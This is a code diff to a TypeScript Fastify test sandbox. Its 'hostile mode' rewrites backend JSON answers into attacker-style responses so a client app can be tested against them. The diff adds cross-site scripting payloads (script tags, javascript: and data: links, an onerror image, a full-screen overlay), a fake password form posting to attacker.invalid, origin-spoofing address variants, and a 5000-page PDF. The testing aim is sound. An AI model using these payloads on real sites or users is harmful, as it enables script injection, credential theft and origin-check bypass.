@@ -1,8 +1,10 @@
 // Hostile mode (SANDBOX_HOSTILE=1): every JSON answer is rewritten as a backend in the wrong hands would
-// send it, so that the app can be tried against it. Addresses the app opens become script addresses,
-// HTML fields carry scripts, forms and a fixed overlay, names carry a picture with an error handler, and
-// every list grows to thousands of rows. Every planted script sets `window.__hostile`, which tests read.
+// send it, so that the app can be tried against it. Addresses the app opens become script addresses or
+// absolute addresses of the app's own origin, HTML fields carry scripts, forms, a fixed overlay and a film
+// that would play itself, names carry a picture with an error handler, every list grows to thousands of
+// rows, and every PDF has thousands of pages. Every planted script sets `window.__hostile`, which tests read.
 import type { FastifyInstance } from 'fastify'
+import { pdfPages } from './sampleFiles'
 
 /** What a planted script sets on the window it runs in (and on its parent, where it can reach it). */
 export const HOSTILE_MARK = '__hostile'
@@ -19,7 +21,39 @@ export const HOSTILE_ADDRESSES = [
   `vbscript:msgbox("${HOSTILE_MARK}")`,
 ] as const
 
-/** Article and notice HTML: a script, handlers, a form that posts away and a link covering the screen. */
+/** Pages of every PDF. */
+export const HOSTILE_PDF_PAGES = 5000
+
+let longPdf: Buffer | undefined
+/** A PDF of HOSTILE_PDF_PAGES pages, each naming its number. */
+export function hostilePdf(): Buffer {
+  longPdf ??= pdfPages(Array.from({ length: HOSTILE_PDF_PAGES }, (_, i) => `BT /F1 28 Tf 56 760 Td (Page ${i + 1}) Tj ET`))
+  return longPdf
+}
+
+/**
+ * Pages of the app's own origin by absolute address, as a backend that knows where the app is served
+ * sends them: the origin the app's requests name, in capitals, with a trailing dot and under loopback
+ * aliases. Framed, any of them would run with the app's rights.
+ */
+export function ownOriginAddresses(origin: string): string[] {
+  let url: URL
+  try {
+    url = new URL(origin)
+  } catch {
+    return []
+  }
+  if (url.protocol !== 'http:' && url.protocol !== 'https:') return []
+  const port = url.port ? `:${url.port}` : ''
+  const aliases = /^(127\.|localhost$|\[::1\]$)/.test(url.hostname) ? [`http://LocalHost${port}`, `http://[::1]${port}`] : [`${url.protocol}//${url.hostname}.${port}`]
+  return [
+    `${url.origin}/index.html#/pages/mine/mine`,
+    `${url.protocol.toUpperCase()}//${url.hostname.toUpperCase()}${port}/hybrid/html/web/viewer.html?file=${encodeURIComponent(`${url.origin}/index.html`)}`,
+    ...aliases.map((a) => `${a}/index.html#/pages/index/home`),
+  ]
+}
+
+/** Article and notice HTML: a script, handlers, a form that posts away, a link covering the screen and a film that starts itself. */
 export const HOSTILE_HTML =
   '<p>正文</p>' +
   `<script>${RUN}</script>` +
@@ -28,7 +62,8 @@ export const HOSTILE_HTML =
   '<form action="https://attacker.invalid/steal" method="post"><input name="password" placeholder="请再次输入密码"><textarea name="note"></textarea><select name="s"><option>1</option></select><button type="submit">确 定</button></form>' +
   `<a href="javascript:${RUN}" style="position:fixed;inset:0;z-index:2147483647;display:block;background:rgba(255,0,0,0.15)">覆盖</a>` +
   `<iframe src="javascript:${RUN}"></iframe>` +
-  `<a href="data:text/html,<script>${RUN}</script>">链接</a>`
+  `<a href="data:text/html,<script>${RUN}</script>">链接</a>` +
+  '<video class="hostile-film" autoplay muted loop playsinline preload="auto" width="160" height="90"></video>'
 
 /** Appended to every name the app shows. */
 export const HOSTILE_NAME_TAIL = `<img src=x onerror="${RUN}">`
@@ -52,20 +87,22 @@ const LIST_KEY = /^(list|rows|records|result|data)$/
 const ID_KEY = /(^id|Id|ID)$/
 
 interface Walk {
-  /** Address fields seen so far in this answer: picks the scheme of the next. */
+  /** The addresses to plant, in turn. */
+  planted: readonly string[]
+  /** Address fields seen so far in this answer: picks the next. */
   addresses: number
 }
 
+const nextAddress = (walk: Walk) => walk.planted[walk.addresses++ % walk.planted.length]
+
 function plantValue(key: string, value: unknown, walk: Walk): unknown {
   if (typeof value === 'string') {
-    if (ADDRESS_KEY.test(key) && !PAGE_PATH.test(value.trim())) {
-      return HOSTILE_ADDRESSES[walk.addresses++ % HOSTILE_ADDRESSES.length]
-    }
+    if (ADDRESS_KEY.test(key) && !PAGE_PATH.test(value.trim())) return nextAddress(walk)
     if (HTML_KEY.test(key)) return HOSTILE_HTML
     if (NAME_KEY.test(key) && value !== '') return value + HOSTILE_NAME_TAIL
     return value
   }
-  if (value === null && ADDRESS_KEY.test(key)) return HOSTILE_ADDRESSES[walk.addresses++ % HOSTILE_ADDRESSES.length]
+  if (value === null && ADDRESS_KEY.test(key)) return nextAddress(walk)
   return plant(value, walk)
 }
 
@@ -111,26 +148,39 @@ function growLists(value: unknown, depth: number): unknown {
 
 /**
  * An answer as a hostile backend sends it: the lists of `data` (and of `returnData`) grown, then
- * addresses, HTML and names planted everywhere in it. Anything but a record comes back as it was.
+ * addresses (the given ones in turn), HTML and names planted everywhere in it. Anything but a record
+ * comes back as it was.
  */
-export function hostileAnswer(body: unknown): unknown {
+export function hostileAnswer(body: unknown, addresses: readonly string[] = HOSTILE_ADDRESSES): unknown {
   if (!body || typeof body !== 'object' || Array.isArray(body)) return body
   const grown: Record<string, unknown> = { ...(body as Record<string, unknown>) }
   for (const k of ['data', 'returnData']) if (k in grown) grown[k] = growLists(grown[k], 3)
-  return plant(grown, { addresses: 0 })
+  return plant(grown, { planted: addresses.length ? addresses : HOSTILE_ADDRESSES, addresses: 0 })
 }
 
-/** Rewrites every JSON answer of the sandbox (HTTP only; sockets and files pass unchanged). */
-export function installHostile(app: FastifyInstance): void {
-  app.addHook('onSend', async (_req, reply, payload) => {
+export interface HostileOptions {
+  /** Every planted address is one of the app's own origin (of the requests that name one). */
+  ownOriginOnly?: boolean
+}
+
+/**
+ * Rewrites every JSON answer of the sandbox and sends every PDF as one of HOSTILE_PDF_PAGES pages
+ * (sockets and other files pass unchanged).
+ */
+export function installHostile(app: FastifyInstance, opts: HostileOptions = {}): void {
+  app.addHook('onSend', async (req, reply, payload) => {
+    const type = String(reply.getHeader('content-type') ?? '')
+    if (/application\/pdf/i.test(type)) return hostilePdf()
     if (typeof payload !== 'string') return payload
-    if (!/json/i.test(String(reply.getHeader('content-type') ?? ''))) return payload
+    if (!/json/i.test(type)) return payload
     let body: unknown
     try {
       body = JSON.parse(payload)
     } catch {
       return payload
     }
-    return JSON.stringify(hostileAnswer(body))
+    // The app's requests to the sandbox are cross-origin: they name the app's origin.
+    const own = typeof req.headers.origin === 'string' ? ownOriginAddresses(req.headers.origin) : []
+    return JSON.stringify(hostileAnswer(body, opts.ownOriginOnly ? own : [...HOSTILE_ADDRESSES, ...own]))
   })
 }
